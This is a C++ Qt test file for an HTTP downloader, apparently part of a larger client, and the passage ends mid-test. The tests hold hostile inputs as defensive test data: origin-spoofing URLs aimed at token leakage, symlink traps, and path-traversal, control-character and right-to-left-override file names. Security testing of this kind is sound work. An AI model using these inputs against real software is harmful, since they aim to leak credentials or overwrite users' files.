/*
 * Runs a downloader against a local fake HTTP service and checks the requests it sends, the
 * signals it emits and what is left on disk. Most tests follow one path: script or pick an answer,
 * attach signal spies, call getData(), spin the event loop until a signal arrives, then compare
 * the folder listing and file contents. The service, the sign-in tokens and the process-wide user
 * session are shared by the tests, so one that changes the session's environment has to put it
 * back. Scripts, recorded requests, the transfer time-out and the Downloads folder are reset
 * before each test function. Tables of rows drive the origin, file name, digest and failure cases.
 */
#include "OXHttpRequest.h"
#include "actionstestutil.h"
#include "fakeservice.h"
#include "httpdownload.h"
#include "oxusersession.h"
#include "testsupport/logcapture.h"
#include "testsupport/testenv.h"

#include <QDir>
#include <QFile>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QtTest>

#include <csignal>
#include <cstdio>
#include <sys/resource.h>
#include <sys/stat.h>

using OxvelTest::FakeReply;
using OxvelTest::FakeService;

namespace {

using OxvelTest::readFile;
using OxvelTest::writeFile;

// Everything in the Downloads folder, hidden files and temporaries included.
QStringList downloadsEntries()
{
    // Sorting by name lets callers compare the result with a literal list: "sample (1).bin" comes
    // before "sample.bin" because a blank sorts before a dot.
    return QDir(ActionsTest::downloadsFolder())
        .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot, QDir::Name);
}

// Lowers the largest file this process may write, for as long as it lives (root ignores
// folder permissions, not this).
class FileSizeLimit
{
public:
    explicit FileSizeLimit(rlim_t bytes)
    {
        // The default action of SIGXFSZ ends the process. Once it is ignored, a write past the
        // limit fails with an error the code under test can handle. The signal stays ignored after
        // this object is gone.
        std::signal(SIGXFSZ, SIG_IGN);
        getrlimit(RLIMIT_FSIZE, &saved);
        // Starting from a copy keeps the hard limit as it was. Lowering the hard limit too would
        // stop an unprivileged process from raising the soft one again in the destructor.
        rlimit lowered = saved;
        lowered.rlim_cur = bytes;
        setrlimit(RLIMIT_FSIZE, &lowered);
    }
    // Restoring in the destructor also covers a QVERIFY that returns early from the test.
    ~FileSizeLimit() { setrlimit(RLIMIT_FSIZE, &saved); }

private:
    // The limits in force before the constructor lowered them, which the destructor puts back.
    rlimit saved{};
};

} // namespace

// The downloader against the fake service: what it sends, what it saves and under which
// name, and that replaced, cancelled and failed downloads leave nothing behind.
class TestHttpDownload : public QObject
{
    Q_OBJECT

private slots:
    // Qt Test runs this once before the other slots. The tokens granted here are kept for the
    // whole run, and holdTokensOf() can file them under another environment later.
    void initTestCase()
    {
        QVERIFY(service.start());
        tokens = ActionsTest::signIn(service);
    }

    // Runs before every test function and before each row of a data-driven one, so no row sees
    // files or scripts of the row before.
    void init()
    {
        // The time-out is a static setting shared by all requests. stalledDownloadFails() lowers
        // it to 500 ms, which would otherwise carry over into the tests after it.
        Oxvel::OXHttpRequestWorker::setTransferTimeout(
            Oxvel::OXHttpRequestWorker::DEFAULT_TRANSFER_TIMEOUT_MS);
        service.clearScripts();
        // Tests count requests from zero, for example the single one that failedAnswers() expects.
        service.clearRequests();
        QDir(ActionsTest::downloadsFolder()).removeRecursively();
        // The returned path is not used: the call is made for what it does once the folder has
        // been removed.
        ActionsTest::downloadsFolder();
    }

    // The service's own scheme, host and port, default ports filled in.
    void serviceOrigin_data()
    {
        // Qt Test pairs this table with serviceOrigin() by name. An environment may be a bare
        // host, which the rows treat as https, or a full origin with its own scheme and port.
        QTest::addColumn<QString>("environment");
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("credentials");
        QTest::newRow("same host") << "eu.example.test"
                                   << "https://eu.example.test/files/a.rdp" << true;
        // Port 443 is the https default, so writing it out names the same origin as leaving it
        // off.
        QTest::newRow("default port written out") << "eu.example.test"
                                                  << "https://eu.example.test:443/files/a.rdp" << true;
        // Host names ignore case, so the spelling must not decide whether credentials are sent.
        QTest::newRow("host in capitals") << "eu.example.test"
                                          << "https://EU.Example.TEST/a" << true;
        QTest::newRow("other port") << "eu.example.test"
                                    << "https://eu.example.test:8443/a" << false;
        // Scheme counts as part of the origin: the same host over http would carry the token
        // unencrypted.
        QTest::newRow("plain http") << "eu.example.test"
                                    << "http://eu.example.test/a" << false;
        // The same default-port rule for http: an environment without a port matches a URL that
        // says 80.
        QTest::newRow("http default port") << "http://127.0.0.1"
                                           << "http://127.0.0.1:80/files/a" << true;
        QTest::newRow("other host") << "eu.example.test"
                                    << "https://cdn.example.test/a" << false;
        // The URL's host begins with the environment's host but goes on after it, so a comparison
        // by prefix would wrongly accept it. The whole host has to match.
        QTest::newRow("suffix of the host") << "eu.example.test"
                                            << "https://eu.example.test.evil.test/a" << false;
        // Everything before the @ is user info, so the host actually contacted is evil.test,
        // although the text starts like the service's address.
        QTest::newRow("user info before another host") << "eu.example.test"
                                                       << "https://eu.example.test@evil.test/a" << false;
        // 0:0::1 and ::1 are two spellings of the same address, so the hosts have to be compared
        // in normalised form, not as typed.
        QTest::newRow("IPv6 host written differently") << "https://[::1]:8443"
                                                       << "https://[0:0::1]:8443/a" << true;
        QTest::newRow("other IPv6 host") << "https://[::1]:8443"
                                         << "https://[::2]:8443/a" << false;
        // A file URL has no host to match, so it must come out as false.
        QTest::newRow("no host") << "eu.example.test"
                                 << "file:///tmp/a.rdp" << false;
    }
    // Files the tokens under the row's environment, asks about the URL, then files them under the
    // fake service again.
    void serviceOrigin()
    {
        QFETCH(QString, environment);
        QFETCH(QString, url);
        QFETCH(bool, credentials);
        holdTokensOf(environment);
        QCOMPARE(HttpDownload::isServiceOrigin(QUrl(url, QUrl::TolerantMode)), credentials);
        // Later tests expect the session to belong to the fake service; headersByOrigin() for one
        // looks for its Authorization header.
        holdTokensOf(service.baseUrl());
    }

    // The credentials go only to the environment that granted them, also when another one has
    // been chosen since.
    void credentialsStayWithTheirEnvironment()
    {
        // Changes the chosen environment without saving a session, so the tokens held are still
        // those granted by the fake service.
        OXUserSession::GetInstance()->setEnvironment(QStringLiteral("eu.example.test"), true);
        // The URL matches the environment chosen now, but that one did not grant the tokens, so it
        // gets none.
        QVERIFY(!HttpDownload::isServiceOrigin(QUrl(QStringLiteral("https://eu.example.test/files/a.rdp"))));
        QVERIFY(HttpDownload::isServiceOrigin(QUrl(service.baseUrl() + QStringLiteral("/files/a.rdp"))));
        // Back to the environment that the remaining tests work with.
        OXUserSession::GetInstance()->setEnvironment(service.baseUrl(), true);
    }

    // Sends the same request to the signed-in service and to a second one running beside it. Both
    // get the same User-Agent, and the bearer token goes to the first alone.
    void headersByOrigin()
    {
        FakeService other;
        QVERIFY(other.start());
        for (FakeService *s : {&service, &other}) {
            HttpDownload download;
            QSignalSpy ready(&download, &HttpDownload::onReady);
            download.getData(s->baseUrl() + QStringLiteral("/files/empty.bin"));
            QVERIFY(ready.wait());
            // value(0) yields a default request when none was recorded, so a request that did not
            // arrive fails the header check below instead of reading past the end of the list.
            const auto request = s->requests("/files/empty.bin").value(0);
            QCOMPARE(request.header("User-Agent"), QByteArray("OpenAPI-Generator/1.0.0/cpp-qt5"));
            if (s == &service)
                QCOMPARE(request.header("Authorization"), "Bearer " + tokens.accessToken.toUtf8());
            else
                QVERIFY(!request.hasHeader("Authorization"));
        }
    }

    // The user's own file of that name stays: the download takes the first fresh name. A
    // later download of the same name replaces the file this run saved, and only while it is
    // still that file.
    void savesBesideTheUsersFile()
    {
        const QString folder = ActionsTest::downloadsFolder();
        // Occupies the plain name before the download starts, which forces the numbered name
        // "sample (1).bin".
        writeFile(folder + QStringLiteral("/sample.bin"), "the user's own file");
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy progress(&download, &HttpDownload::onDownloadProgress);
        const QString url = service.baseUrl() + QStringLiteral("/files/sample.bin");
        download.getData(url);
        QVERIFY(ready.wait());
        const QString saved = folder + QStringLiteral("/sample (1).bin");
        // Taking the signal out of the spy leaves it empty, so the takeFirst() after the next
        // download reads that download's path and not this one.
        QCOMPARE(ready.takeFirst().at(0).toString(), saved);
        QCOMPARE(readFile(saved), OxvelTest::sampleContent(256 * 1024));
        QCOMPARE(readFile(folder + QStringLiteral("/sample.bin")), QByteArray("the user's own file"));
        QCOMPARE(downloadsEntries(),
                 (QStringList{QStringLiteral("sample (1).bin"), QStringLiteral("sample.bin")}));
        // The body first goes to a temporary file, which may be created with private permissions.
        // The saved file must end up as readable and writable for others as a file written the
        // ordinary way.
        QCOMPARE(QFileInfo(saved).permissions() & (QFile::ReadOther | QFile::WriteOther),
                 QFileInfo(folder + QStringLiteral("/sample.bin")).permissions() &
                     (QFile::ReadOther | QFile::WriteOther));
        QVERIFY(!progress.isEmpty());
        // The first signal argument is a percentage. It may repeat but not fall, and the last one
        // reported has to be 100.
        int last = 0;
        for (const auto &args : progress) {
            QVERIFY(args.at(0).toInt() >= last);
            last = args.at(0).toInt();
        }
        QCOMPARE(last, 100);

        // Its own file of this run is replaced.
        download.getData(url);
        QVERIFY(ready.wait());
        QCOMPARE(ready.takeFirst().at(0).toString(), saved);
        // Still two entries: the second download took over "sample (1).bin" instead of adding
        // "sample (2).bin".
        QCOMPARE(downloadsEntries().size(), 2);

        // Once the user has changed it, it is theirs.
        writeFile(saved, "edited by the user");
        download.getData(url);
        QVERIFY(ready.wait());
        // "sample.bin" and "sample (1).bin" now both belong to the user, so the search for a fresh
        // name goes on to 2.
        QCOMPARE(ready.takeFirst().at(0).toString(), folder + QStringLiteral("/sample (2).bin"));
        QCOMPARE(readFile(saved), QByteArray("edited by the user"));
    }

    // Whatever holds the name (a link to a file outside, a dangling link, a folder, a pipe, a
    // numbered name taken too) stays as it was, nothing is written through it, and the file
    // lands under the first free name inside the Downloads folder.
    void takenNames_data()
    {
        // The first column picks the branch of takenNames() that prepares the folder, the second
        // is the name the download must end up with.
        QTest::addColumn<QString>("planted");
        QTest::addColumn<QString>("savedAs");
        QTest::newRow("link to an existing file") << "link"
                                                  << "sample (1).bin";
        QTest::newRow("dangling link") << "dangling"
                                       << "sample (1).bin";
        QTest::newRow("folder") << "folder"
                                << "sample (1).bin";
        QTest::newRow("named pipe") << "pipe"
                                    << "sample (1).bin";
        // Both "sample.bin" and "sample (1).bin" are occupied here, so the first free number is 2.
        QTest::newRow("numbered name taken as well") << "numbered"
                                                     << "sample (2).bin";
    }
    // Plants an obstacle at the wanted name, downloads, and then checks three things: the new
    // file, the rest of the folder, and the directory outside that the links point to.
    void takenNames()
    {
        QFETCH(QString, planted);
        QFETCH(QString, savedAs);
        // Holds the target of the planted links. It lies apart from the Downloads folder, so a
        // write that follows a link shows up here.
        QTemporaryDir outside;
        QVERIFY(outside.isValid());
        const QString folder = ActionsTest::downloadsFolder();
        const QString name = folder + QStringLiteral("/sample.bin");
        const QString victim = outside.filePath(QStringLiteral("victim"));
        if (planted == QLatin1String("link")) {
            writeFile(victim, "outside the Downloads folder");
            QVERIFY(QFile::link(victim, name));
        } else if (planted == QLatin1String("dangling")) {
            // The target is not created, so opening this name for writing through the link would
            // create it outside the folder.
            QVERIFY(QFile::link(victim, name));
        } else if (planted == QLatin1String("folder")) {
            QVERIFY(QDir(folder).mkdir(QStringLiteral("sample.bin")));
        } else if (planted == QLatin1String("pipe")) {
            // Opening a pipe for writing blocks until a reader comes, so a downloader that simply
            // opened the wanted name would hang here.
            QCOMPARE(::mkfifo(QFile::encodeName(name).constData(), 0600), 0);
        } else {
            writeFile(name, "one");
            // The numbered name is a dangling link. An existence check that follows links calls it
            // free, so the downloader has to look at the directory entry itself.
            QVERIFY(QFile::link(victim, folder + QStringLiteral("/sample (1).bin")));
        }
        // Taken after planting, so that the folder can be compared with its state just before the
        // download.
        const QStringList before = downloadsEntries();
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        download.getData(service.baseUrl() + QStringLiteral("/files/sample.bin"));
        QVERIFY(ready.wait());
        QCOMPARE(ready.first().at(0).toString(), folder + "/" + savedAs);
        QCOMPARE(readFile(folder + "/" + savedAs), OxvelTest::sampleContent(256 * 1024));
        // isFile() follows links and would also accept a link to a file, hence the separate test
        // for a link.
        QVERIFY(QFileInfo(folder + "/" + savedAs).isFile() && !QFileInfo(folder + "/" + savedAs).isSymLink());
        QStringList after = downloadsEntries();
        // Without the new file, the listing has to equal the earlier one: no obstacle was removed
        // and no temporary file stayed.
        after.removeOne(savedAs);
        QCOMPARE(after, before);
        // In the "link" row alone the target existed beforehand and must keep its content. In the
        // others it must not have come into being.
        if (planted == QLatin1String("link"))
            QCOMPARE(readFile(victim), QByteArray("outside the Downloads folder"));
        else
            QVERIFY(!QFileInfo::exists(victim));
        // Also rules out files of any other name beside the target.
        QCOMPARE(QDir(outside.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                 planted == QLatin1String("link") ? QStringList{QStringLiteral("victim")} : QStringList());
    }

    // A rejected file is removed only while the path holds the very file the download saved.
    void removesOnlyItsOwnFile()
    {
        // removeSavedFile() is static and is given just a path, so what it knows of saved files
        // does not hang on one downloader object. It returns true when it removed the file and
        // false when it left it alone.
        const QString folder = ActionsTest::downloadsFolder();
        const QString users = folder + QStringLiteral("/notes.txt");
        writeFile(users, "never downloaded");
        QVERIFY(!HttpDownload::removeSavedFile(users));
        QCOMPARE(readFile(users), QByteArray("never downloaded"));

        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        const QString url = service.baseUrl() + QStringLiteral("/files/sample.bin");
        download.getData(url);
        QVERIFY(ready.wait());
        const QString saved = ready.takeFirst().at(0).toString();
        // Nothing touched the file since it was saved, so this is the one case here in which it is
        // removed.
        QVERIFY(HttpDownload::removeSavedFile(saved));
        QVERIFY(!QFileInfo::exists(saved));

        // Put in its place since (a new file, or the same one edited): left alone.
        download.getData(url);
        QVERIFY(ready.wait());
        // The name is free again after the removal, so the next download gets the same path and
        // the cases below can reuse it.
        QCOMPARE(ready.takeFirst().at(0).toString(), saved);
        QVERIFY(QFile::remove(saved));
        // Same path, but a different file from the one the download saved: a check by path alone
        // would delete the user's data.
        writeFile(saved, "the user's file now");
        QVERIFY(!HttpDownload::removeSavedFile(saved));
        QCOMPARE(readFile(saved), QByteArray("the user's file now"));
        // Clears the name so that the next download is saved under it again and not under a
        // numbered one.
        QVERIFY(QFile::remove(saved));
        download.getData(url);
        QVERIFY(ready.wait());
        // This time the saved file is overwritten without being removed first, so the change of
        // content has to be noticed.
        writeFile(saved, "edited in place");
        QVERIFY(!HttpDownload::removeSavedFile(saved));
        QCOMPARE(readFile(saved), QByteArray("edited in place"));
    }

    // The body goes to a temporary file as it arrives, never held whole; a cancelled download
    // leaves nothing behind.
    void streamsToATemporaryFile()
    {
        FakeReply stall(0);
        // The service sends the first 100,000 of the 262,144 bytes and then stalls, which leaves
        // time to inspect the unfinished file.
        stall.stallAfterBytes = 100 * 1000;
        service.script("GET", "/files/sample.bin", stall);
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy failed(&download, &HttpDownload::onError);
        download.getData(service.baseUrl() + QStringLiteral("/files/sample.bin"));
        // The temporary file appears once the event loop has run for a while, so the listing is
        // polled until it holds one entry.
        QTRY_COMPARE(downloadsEntries().size(), 1);
        const QString part = ActionsTest::downloadsFolder() + "/" + downloadsEntries().first();
        QVERIFY(part.endsWith(QLatin1String(".part")));
        // On Unix a hidden name starts with a dot, which keeps unfinished downloads out of
        // ordinary listings.
        QVERIFY(QFileInfo(part).isHidden());
        // All bytes sent so far have reached the disk while the download is still open, which
        // shows that they are not collected in memory until the end.
        QTRY_COMPARE(QFileInfo(part).size(), qint64(100 * 1000));
        QCOMPARE(readFile(part), OxvelTest::sampleContent(256 * 1024).left(100 * 1000));
        download.cancelDownload();
        // Checked straight after the call, without waiting: cancelling has to remove the temporary
        // file before it returns.
        QVERIFY(downloadsEntries().isEmpty());
        service.releaseHeld();
        // Cancelling is silent: it counts neither as a finished download nor as an error.
        QVERIFY(ready.isEmpty());
        QVERIFY(failed.isEmpty());
    }

    // A file another user of the folder puts at the temporary name while the body arrives is
    // not the download: it is never reported as saved.
    void fileSwappedInIsNotTheDownload()
    {
        service.addFile("/files/swapped.bin",
                        OxvelTest::FakeFile{OxvelTest::sampleContent(64 * 1024), "application/octet-stream",
                                            false, 100, 8 * 1024});
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy failed(&download, &HttpDownload::onError);
        download.getData(service.baseUrl() + QStringLiteral("/files/swapped.bin"));
        // The swap has to happen while the body is still arriving, so the test goes on as soon as
        // the temporary file shows up.
        QTRY_COMPARE(downloadsEntries().size(), 1);
        const QString part = ActionsTest::downloadsFolder() + "/" + downloadsEntries().first();
        const QString planted = ActionsTest::downloadsFolder() + "/planted";
        writeFile(planted, "planted");
        // The system call replaces an existing target in one step, whereas QFile::rename() refuses
        // to overwrite. Afterwards the name leads to the planted file, while a handle opened
        // earlier still refers to the original one.
        QCOMPARE(::rename(QFile::encodeName(planted).constData(), QFile::encodeName(part).constData()), 0);
        QVERIFY(failed.wait(5000));
        // The swap is reported as a write error, and no path is handed out through onReady.
        QCOMPARE(failed.first().at(0).toString(), QStringLiteral("Error on writing file"));
        QVERIFY(ready.isEmpty());
    }

    // With a digest to meet, a body of another digest never takes its name; one that meets it
    // is saved as usual.
    void requiredDigest_data()
    {
        QTest::addColumn<QString>("digest");
        QTest::addColumn<bool>("saved");
        // The same bytes that the service sends for sample.bin, so the digest of the first row is
        // the one the download will have.
        const QByteArray body = OxvelTest::sampleContent(256 * 1024);
        QTest::newRow("matches") << ActionsTest::sha256(body) << true;
        QTest::newRow("another") << ActionsTest::sha256("another") << false;
        // The comparison is exact: the right digest in capitals is turned down, so callers have to
        // supply it in lower case.
        QTest::newRow("upper case") << ActionsTest::sha256(body).toUpper() << false;
        QTest::newRow("empty") << QString() << false;
    }
    void requiredDigest()
    {
        QFETCH(QString, digest);
        QFETCH(bool, saved);
        HttpDownload download;
        // Set before getData(), so the requirement is in place before the first byte arrives.
        download.requiredSha256 = digest;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy rejected(&download, &HttpDownload::onRejected);
        QSignalSpy failed(&download, &HttpDownload::onError);
        download.getData(service.baseUrl() + QStringLiteral("/files/sample.bin"));
        // Waits for whichever of the two outcomes comes, so a wrong one fails in the checks below
        // and not by running out of time.
        QTRY_COMPARE(ready.size() + rejected.size(), 1);
        // A digest that does not match has its own signal, onRejected, and must not be reported as
        // a transfer error as well.
        QVERIFY(failed.isEmpty());
        if (saved) {
            QCOMPARE(downloadsEntries(), QStringList{QStringLiteral("sample.bin")});
            QCOMPARE(readFile(ready.first().at(0).toString()), OxvelTest::sampleContent(256 * 1024));
        } else {
            QCOMPARE(rejected.size(), 1);
            // The rejected body is gone altogether, under its temporary name too.
            QVERIFY(downloadsEntries().isEmpty());
        }
    }

    // A download that receives nothing for the request time-out fails (before the answer or
    // half-way through it) and leaves nothing behind; a slow one that keeps arriving does not.
    void stalledDownloadFails_data()
    {
        QTest::addColumn<FakeReply>("reply");
        FakeReply noAnswer(0);
        // The request is accepted but nothing comes back, so the time-out strikes before any
        // header has arrived.
        noAnswer.holdOpen = true;
        FakeReply halfWay(0);
        // Headers and 1,000 bytes arrive first, so by the time it fails there is already a partial
        // body to clean up.
        halfWay.stallAfterBytes = 1000;
        QTest::newRow("no answer") << noAnswer;
        QTest::newRow("stalls half-way") << halfWay;
    }
    void stalledDownloadFails()
    {
        QFETCH(FakeReply, reply);
        service.script("GET", "/files/sample.bin", reply);
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy failed(&download, &HttpDownload::onError);
        // Has to be far below the 5 seconds that wait() allows by default, or the test would give
        // up before the download does. init() restores the normal value.
        Oxvel::OXHttpRequestWorker::setTransferTimeout(500);
        download.getData(service.baseUrl() + QStringLiteral("/files/sample.bin"));
        QVERIFY(failed.wait());
        QCOMPARE(failed.first().at(0).toString(),
                 QStringLiteral("The download timed out. Please try again."));
        QVERIFY(ready.isEmpty());
        QVERIFY(downloadsEntries().isEmpty());
        // Used again, it downloads.
        service.clearScripts();
        // The 500 ms limit still applies here. It measures silence and not total time, so a body
        // that keeps trickling in gets through.
        download.getData(service.baseUrl() + QStringLiteral("/files/slow.bin"));
        QVERIFY(ready.wait(5000));
        // Still the one failure from the stalled download; the second download added none.
        QCOMPARE(failed.size(), 1);
        QCOMPARE(readFile(ready.first().at(0).toString()), OxvelTest::sampleContent(32 * 1024));
    }

    // Without a length the answer gives no percentage until it is complete (Qt then reports
    // the size as the total), and nothing divides by an unknown total.
    void progressWithoutLength()
    {
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy progress(&download, &HttpDownload::onDownloadProgress);
        download.getData(service.baseUrl() + QStringLiteral("/files/chunked.bin"));
        QVERIFY(ready.wait());
        // No progress signal at all is accepted as well; what must not appear is a percentage
        // other than 100.
        for (const auto &args : progress)
            QCOMPARE(args.at(0).toInt(), 100);
        QCOMPARE(readFile(ready.first().at(0).toString()).size(), 96 * 1024);
    }

    // Only a 2xx answer carries the file: an error status or a redirect writes nothing.
    void failedAnswers_data()
    {
        QTest::addColumn<FakeReply>("reply");
        QTest::addColumn<QString>("error");
        // The service's address is not part of the table. %1 stands in for it, and failedAnswers()
        // fills it in with arg().
        const QString url = QStringLiteral("%1/files/answer.bin");
        QTest::newRow("404") << FakeReply{404, "no such file"}
                             << "Error transferring " + url + " - server replied: Not Found";
        // The redirect points away from the service and must not be followed. Its message has no
        // placeholder, so arg() leaves the text as it is.
        QTest::newRow("302 to another host")
            << FakeReply{302, {}, {{"Location", "http://127.0.0.2:9/files/answer.bin"}}}
            << QStringLiteral("The server did not send the file (HTTP status 302)");
    }
    void failedAnswers()
    {
        QFETCH(FakeReply, reply);
        QFETCH(QString, error);
        service.script("GET", "/files/answer.bin", reply);
        HttpDownload download;
        QSignalSpy failed(&download, &HttpDownload::onError);
        QSignalSpy ready(&download, &HttpDownload::onReady);
        download.getData(service.baseUrl() + QStringLiteral("/files/answer.bin"));
        QVERIFY(failed.wait());
        QCOMPARE(failed.first().at(0).toString(), error.arg(service.baseUrl()));
        QVERIFY(ready.isEmpty());
        QVERIFY(downloadsEntries().isEmpty());
        // One request in total: the downloader neither tried again nor asked this service for
        // anything else.
        QCOMPARE(service.requests().size(), 1);
    }

    // A download URL may carry a signed token in its query: neither the log nor the error
    // text repeats it.
    void queryStaysOutOfTheLog()
    {
        // Created before the download so that it catches the messages from the start of the
        // request on.
        OxvelTest::LogCapture log;
        HttpDownload download;
        download.downloadLabel = QStringLiteral("Update");
        QSignalSpy failed(&download, &HttpDownload::onError);
        // Carries both a query and a fragment; the expected error text below has neither.
        download.getData(service.baseUrl() + QStringLiteral("/files/missing.bin?X-Signature=s3cr3t#k"));
        QVERIFY(failed.wait());
        QCOMPARE(failed.first().at(0).toString(), "Error transferring " + service.baseUrl() +
                                                      "/files/missing.bin - server replied: Not Found");
        QCOMPARE(log.countContaining({QStringLiteral("s3cr3t")}), 0);
        // Guards the check above: the log does mention this download, so finding no secret is not
        // just the result of an empty log.
        QVERIFY(log.countContaining({QStringLiteral("/files/missing.bin")}) > 0);
    }

    // A second getData() for the URL that is already being fetched changes nothing: no second
    // request goes out, and one onReady comes for both calls.
    void sameUrlTwiceIsOneDownload()
    {
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy failed(&download, &HttpDownload::onError);
        const QString url = service.baseUrl() + QStringLiteral("/files/slow.bin");
        download.getData(url);
        download.getData(url);
        QVERIFY(ready.wait(5000));
        QCOMPARE(service.requests("/files/slow.bin").size(), 1);
        QCOMPARE(ready.size(), 1);
        QVERIFY(failed.isEmpty());
    }

    // The replaced download ends without a signal; only the second one reports.
    void otherUrlReplacesTheRunningOne()
    {
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy failed(&download, &HttpDownload::onError);
        // Returns once the service has the request, so the next call replaces a download that is
        // truly under way.
        startUnansweredDownload(download);
        download.getData(service.baseUrl() + QStringLiteral("/files/empty.bin"));
        // Lets the service finish the old request after it was replaced. A late answer to it must
        // not reach the spies.
        service.releaseHeld();
        QVERIFY(ready.wait());
        QCOMPARE(ready.size(), 1);
        QVERIFY(ready.first().at(0).toString().endsWith(QLatin1String("/empty.bin")));
        QVERIFY(failed.isEmpty());
        QCOMPARE(downloadsEntries(), QStringList{QStringLiteral("empty.bin")});
    }

    // Cancels a request the service is still holding, then reuses the same object to show that
    // nothing of the old download leaks into the new one.
    void cancelStopsWithoutASignal()
    {
        HttpDownload download;
        QSignalSpy ready(&download, &HttpDownload::onReady);
        QSignalSpy failed(&download, &HttpDownload::onError);
        startUnansweredDownload(download);
        download.cancelDownload();
        service.releaseHeld();
        // Used again afterwards, the downloader reports only the new download.
        download.getData(service.baseUrl() + QStringLiteral("/files/empty.bin"));
        QVERIFY(ready.wait());
        QCOMPARE(ready.size(), 1);
        // A cancelled request usually ends as an aborted reply inside Qt; that must not surface as
        // onError.
        QVERIFY(failed.isEmpty());
        // A cancel after the end changes nothing.
        download.cancelDownload();
        // The finished file is no longer the running download's to clean up, so a late cancel
        // leaves it in place.
        QCOMPARE(downloadsEntries(), QStringList{QStringLiteral("empty.bin")});
    }

    // The saved name is a plain name inside the Downloads folder, or no file is written.
    void fileNames_data()
    {
        // The columns are the URL path, the suffix the name must have, and the expected result. A
        // blank result means that the URL yields no usable name.
        QTest::addColumn<QString>("path");
        QTest::addColumn<QString>("suffix");
        QTest::addColumn<QString>("name");
        QTest::newRow("plain") << "/files/a.rdp"
                               << ""
                               << "a.rdp";
        QTest::newRow("encoded blank") << "/files/my%20device.rdp"
                                       << ""
                                       << "my device.rdp";
        // Both characters would start a fragment or a query if written plainly. Encoded they
        // belong to the path, so they survive into the name.
        QTest::newRow("hash and question mark") << "/files/a%23b%3Fc.bin"
                                                << ""
                                                << "a#b?c.bin";
        QTest::newRow("ends in a slash") << "/files/"
                                         << ""
                                         << "";
        QTest::newRow("no path") << ""
                                 << ""
                                 << "";
        // Decoded, this reads ../../notes.txt. What follows the last slash is kept, so the climb
        // is lost and a plain name remains.
        QTest::newRow("encoded slashes climb") << "/files/..%2F..%2Fnotes.txt"
                                               << ""
                                               << "notes.txt";
        // Names that begin with a dot are refused, as many of them are configuration files that
        // programs read on their own.
        QTest::newRow("hidden name") << "/files/.bashrc"
                                     << ""
                                     << "";
        // Cutting at the decoded slashes leaves .bashrc, so the test for a hidden name has to come
        // after the decoding and the cut.
        QTest::newRow("hidden name after encoded slashes") << "/files/..%2F..%2F.bashrc"
                                                           << ""
                                                           << "";
        QTest::newRow("encoded dots") << "/files/%2E%2E"
                                      << ""
                                      << "";
        QTest::newRow("encoded dots in lower case") << "/files/%2e%2e"
                                                    << ""
                                                    << "";
        // The path is just a slash. A name offered in the query is ignored, and the suffix alone
        // does not make up a name.
        QTest::newRow("query only") << "/?name=a.rdp"
                                    << ".rdp"
                                    << "";
        // Unencoded dot segments are part of the URL's path syntax; the last segment, b.bin, is
        // what counts.
        QTest::newRow("dot segments") << "/files/a/../../b.bin"
                                      << ""
                                      << "b.bin";
        QTest::newRow("dot") << "/files/%2E"
                             << ""
                             << "";
        // Unlike an encoded slash, a backslash is not cut at: the whole name is refused, even
        // though x.bin would be left over.
        QTest::newRow("backslash") << "/files/..%5C..%5Cx.bin"
                                   << ""
                                   << "";
        QTest::newRow("line break") << "/files/a%0Ab.bin"
                                    << ""
                                    << "";
        // A NUL ends a string in system calls, so the file created could have a shorter name than
        // the one that was checked.
        QTest::newRow("nul") << "/files/a%00.bin"
                             << ""
                             << "";
        // The encoded character is U+202E, which reverses the display of what follows: a file
        // ending in .exe would be shown as "aexe.bin".
        QTest::newRow("right-to-left override") << "/files/a%E2%80%AEnib.exe"
                                                << ""
                                                << "";
        QTest::newRow("suffix kept") << "/files/a.rdp"
                                     << ".rdp"
                                     << "a.rdp";
        // The suffix is compared without regard to case, and the name keeps its own spelling, so
        // no second suffix is added.
        QTest::newRow("suffix in capitals kept") << "/files/a.RDP"
                                                 << ".rdp"
                                                 << "a.RDP";
        // The suffix is appended and does not replace the old one, so what the service called the
        // file stays visible.
        QTest::newRow("suffix added") << "/files/a.exe"
                                      << ".rdp"
                                      << "a.exe.rdp";
        QTest::newRow("suffix without a name") << "/files/"
                                               << ".rdp"
                                               << "";
    }
    void fileNames()
    {
        QFETCH(QString, path);
        QFETCH(QString, suffix);
        QFETCH(QString, name);
        // Built on the service's real address, so the name is derived from the same form of URL
        // that getData() receives.
        const QUrl url(service.baseUrl() + path, QUrl::TolerantMode);
        QCOMPARE(HttpDownload::safeFileName(url, suffix), name);
    }

    // On the wire: a hostile name gives the write error and nothing lands anywhere.
    void hostileNameWritesNothing_data()
    {
        QTest::addColumn<QString>("path");
        QTest::newRow("trailing slash") << "/files/hostile/";
        QTest::newRow("backslashes") << "/files/hostile/..%5C..%5Cevil";
        QTest::newRow("control character") << "/files/hostile/a%07.bin";
        // Common file systems allow 255 bytes for one name, so 300 letters pass every character
        // check but cannot be created.
        QTest::newRow("longer than a file name may be") << "/files/hostile/" + QString(300, QLatin1Char('a'));
    }
    void hostileNameWritesNothing()
    {
        QFETCH(QString, path);
        // The pattern answers every path below /files/hostile/ with 200 and a body, so a failure
        // can only come from the name and not from the HTTP status.
        service.script("GET", "/files/hostile/*", FakeReply{200, "payload"});
        HttpDownload download;
        QSignalSpy failed(&download, &HttpDownload::onError);
        download.getData(service.baseUrl() + path);
        QVERIFY(failed.wait());
        QCOMPARE(failed.first().at(0).toString(), QStringLiteral("Error on writing file"));
        QVERIFY(downloadsEntries().isEmpty());
        // The backslash row asks for a file named evil two levels up; the home folder is searched
        // for traces of it.
